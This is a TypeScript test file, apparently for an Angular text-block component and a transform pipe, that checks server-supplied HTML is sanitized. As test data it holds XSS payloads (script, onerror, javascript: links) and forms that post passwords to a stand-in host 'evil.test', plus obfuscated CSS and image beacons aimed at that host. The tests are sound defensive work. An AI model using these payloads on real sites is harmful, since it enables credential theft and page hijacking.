import { drawBlocks } from './testing/display-block-host';
import { TextTransformPipe } from './text-transform-pipe';

const text = (value: unknown) => ({ id: 't', type: 'text_block', text: value });

async function paragraph(value: unknown, translations = {}) {
  const { element } = await drawBlocks([text(value)], { translations });
  return element.querySelector<HTMLElement>('p.text-block')!;
}

describe('TextTransformPipe', () => {
  it.each<[unknown, string]>([
    ['one\ntwo\nthree', 'one<br>two<br>three'],
    [42, '42'],
    [null, ''],
    [undefined, ''],
  ])('%j gives %j', (value, result) => {
    expect(new TextTransformPipe().transform(value)).toBe(result);
  });
});

describe('TextBlockComponent', () => {
  it('shows a line break as two lines', async () => {
    const shown = await paragraph('Первая\nВторая');
    expect(shown.querySelectorAll('br')).toHaveLength(1);
    expect(shown.textContent).toBe('ПерваяВторая');
  });

  it('shows the translation of a key', async () => {
    const translations = { CARD: { TITLE: 'Карта' } };
    expect((await paragraph('CARD.TITLE', translations)).textContent).toBe('Карта');
  });

  it('keeps inline markup and drops script, handlers and script addresses', async () => {
    const shown = await paragraph(
      '<b>Bold</b><script>window.hacked = 1</script><img src="x" onerror="window.hacked = 2">' +
        '<a href="javascript:alert(1)">link</a>',
    );
    expect(shown.querySelector('b')?.textContent).toBe('Bold');
    expect(shown.querySelector('script')).toBeNull();
    expect(shown.querySelector('img')?.getAttribute('onerror')).toBeNull();
    expect(shown.querySelector('a')?.getAttribute('href')).toBeNull();
    expect((window as { hacked?: unknown }).hacked).toBeUndefined();
  });

  it('shows an empty paragraph for an absent text', async () => {
    expect((await paragraph(undefined)).innerHTML).toBe('');
  });

  it('follows a context text that changes', async () => {
    const { fixture, element, root } = await drawBlocks([text('$variables.greeting')]);
    root.context.set('variables.greeting', 'Добрый день');
    fixture.detectChanges();
    expect(element.querySelector('p.text-block')?.textContent).toBe('Добрый день');
  });
});

/** The foreign host every hostile value below names. */
const EVIL = 'evil.test';

/** Elements that send, restyle, reconfigure or run; none may survive in server markup. */
const ACTIVE_ELEMENTS =
  'form, input, button, textarea, select, style, link, meta, base, script, iframe, object, embed';

/** What is still active in drawn markup: such elements, handlers and anything naming the foreign host. */
function activeParts(root: Element): string[] {
  const found = [...root.querySelectorAll(ACTIVE_ELEMENTS)].map((element) => element.localName);
  for (const element of root.querySelectorAll('*')) {
    for (const { name, value } of element.attributes) {
      if (/^on/i.test(name) || value.includes(EVIL)) found.push(`${element.localName}[${name}]`);
    }
  }
  return found;
}

const HOSTILE: [string, string][] = [
  [
    'a form that posts a password',
    `<form action="http://${EVIL}/steal"><input type="password" name="p"><button>Send</button></form>`,
  ],
  [
    'a form nested in inline markup',
    `<b><i><form action="http://${EVIL}/steal" method="post"><label>PIN <input name="pin"></label></form></i></b>`,
  ],
  ['a button that posts by itself', `<button formaction="http://${EVIL}/steal">Go</button>`],
  [
    'a text area and a select',
    '<div><textarea name="t">x</textarea><select><option>1</option></select></div>',
  ],
  ['a form in upper case', `<FORM ACTION="http://${EVIL}/steal"><INPUT NAME="p"></FORM>`],
  ['a page style', '<style>body { display: none }</style>'],
  ['a style inside SVG', '<svg><style>* { color: red }</style><circle r="1"/></svg>'],
  ['a style sheet link', `<link rel="stylesheet" href="http://${EVIL}/x.css">`],
  ['a refresh to a foreign page', `<meta http-equiv="refresh" content="0;url=http://${EVIL}/">`],
  ['a base address', `<base href="http://${EVIL}/">`],
  ['a foreign image', `<img src="http://${EVIL}/pixel.png">`],
  ['a foreign image without a scheme', `<img src="//${EVIL}/pixel.png">`],
  ['a foreign image behind backslashes', `<img src="\\\\${EVIL}\\pixel.png">`],
  [
    'a foreign image in a nested list',
    `<ul><li><span><img alt="" src="https://${EVIL}/p.png"></span></li></ul>`,
  ],
  [
    'a foreign candidate of a source set',
    `<img src="/ok.png" srcset="/ok.png 1x, http://${EVIL}/p.png 2x">`,
  ],
  [
    'a foreign picture source',
    `<picture><source srcset="http://${EVIL}/p.png"><img src="/ok.png"></picture>`,
  ],
  ['a foreign SVG image', `<svg><image href="http://${EVIL}/p.png"/></svg>`],
  ['a foreign SVG image by xlink', `<svg><image xlink:href="http://${EVIL}/p.png"/></svg>`],
  ['a foreign video poster', `<video poster="http://${EVIL}/p.png"></video>`],
  [
    'a foreign table background',
    `<table background="http://${EVIL}/p.png"><tr><td>x</td></tr></table>`,
  ],
  ['a foreign image in a style', `<span style="background: url(http://${EVIL}/p.png)">x</span>`],
  [
    'a quoted foreign image in a style',
    `<a href="/cards" style="background-image: url('//${EVIL}/p.png')">x</a>`,
  ],
  [
    'a foreign image in an image set',
    `<span style="background: image-set('http://${EVIL}/p.png' 1x)">x</span>`,
  ],
  [
    'an escaped foreign image in a style',
    `<span style="background: u\\72l(http://${EVIL}/p.png)">x</span>`,
  ],
  [
    'a foreign filter',
    `<svg><rect width="1" height="1" filter="url(http://${EVIL}/f.svg#f)"/></svg>`,
  ],
];

const HARMLESS = [
  '<b>bold</b>',
  '<i>italic</i>',
  '<a href="/cabinet/cards">cards</a>',
  '<ul><li>one</li><li>two</li></ul>',
  '<ol><li>first</li></ol>',
  // Sized within the largest box: an image given no size is held in it by a style of its own.
  '<img src="/assets/logo.png" alt="logo" width="120" height="40">',
  '<img src="data:image/png;base64,iVBORw0KGgo=" alt="dot" width="1" height="1">',
  '<span style="color: red;">red</span>',
];

/** The ways a server text reaches the page: as it stands, filled in, whole, and in a table cell. */
const FORMS: [string, (value: string) => Promise<Element>][] = [
  ['the text itself', async (value) => (await drawBlocks([text(value)])).element],
  [
    'a filled-in value',
    (value) =>
      drawnWithVariable({ id: 't', type: 'text_block', text: 'Сумма: {{$variables.x}}' }, value),
  ],
  [
    'a whole reference',
    (value) => drawnWithVariable({ id: 't', type: 'text_block', text: '$variables.x' }, value),
  ],
  [
    'a table cell',
    (value) =>
      drawnWithVariable(
        {
          id: 'table',
          type: 'table_block',
          items: [
            {
              name: [text('Поле')],
              value: [{ id: 'v', type: 'text_block', text: '$variables.x' }],
            },
          ],
        },
        value,
      ),
  ],
];

async function drawnWithVariable(block: Record<string, unknown>, value: string): Promise<Element> {
  const { fixture, element, root } = await drawBlocks([block as never]);
  root.context.set('variables.x', value);
  fixture.detectChanges();
  await fixture.whenStable();
  fixture.detectChanges();
  return element;
}

describe('server markup in text blocks', () => {
  describe.each(FORMS)('as %s', (_form, draw) => {
    it.each(HOSTILE)('keeps nothing active of %s', async (_name, value) => {
      const drawn = await draw(value);
      expect(drawn.querySelector('p.text-block')).not.toBeNull();
      expect(activeParts(drawn)).toEqual([]);
    });

    it('keeps harmless markup as it stands', async () => {
      const drawn = await draw(HARMLESS.join(''));
      const shown = [...drawn.querySelectorAll('p.text-block')].at(-1)!;
      expect(shown.innerHTML).toContain(HARMLESS.join(''));
    });
  });

  it('keeps the text of removed controls and an image of the page origin', async () => {
    const own = `${location.origin}/files/card.png`;
    const shown = await paragraph(`<form><button>Отправить</button></form><img src="${own}">`);
    expect(shown.textContent).toBe('Отправить');
    expect(shown.querySelector('img')?.getAttribute('src')).toBe(own);
  });
});
